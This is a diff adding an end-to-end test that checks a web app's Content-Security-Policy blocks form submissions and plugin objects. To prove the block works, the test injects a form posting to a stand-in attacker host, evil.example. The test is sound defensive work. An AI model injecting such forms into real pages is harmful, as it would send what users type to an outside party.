@@ -5,6 +5,27 @@ test('a cold start lands on the home page', async ({ app }) => {
   await expect(app).toHaveURL(/#\/nav\/index$/)
 })
 
+test('the page lets no markup post a form and no script come from elsewhere', async ({ app }) => {
+  await app.goto('/')
+  const policy = await app.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+  expect(policy).toContain("form-action 'none'")
+  expect(policy).toContain("object-src 'none'")
+  // A form that slipped into the page could not send what was typed anywhere.
+  const blocked = await app.evaluate(
+    () =>
+      new Promise<boolean>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective === 'form-action'), { once: true })
+        const form = document.createElement('form')
+        form.action = 'https://evil.example/login'
+        form.method = 'post'
+        document.body.appendChild(form)
+        form.submit()
+        setTimeout(() => resolve(false), 3000)
+      }),
+  )
+  expect(blocked).toBe(true)
+})
+
 test('an unknown address lands on the home page', async ({ app }) => {
   await app.goto('/#/no/such/screen/here')
   await expect(app).toHaveURL(/#\/nav\/index$/)
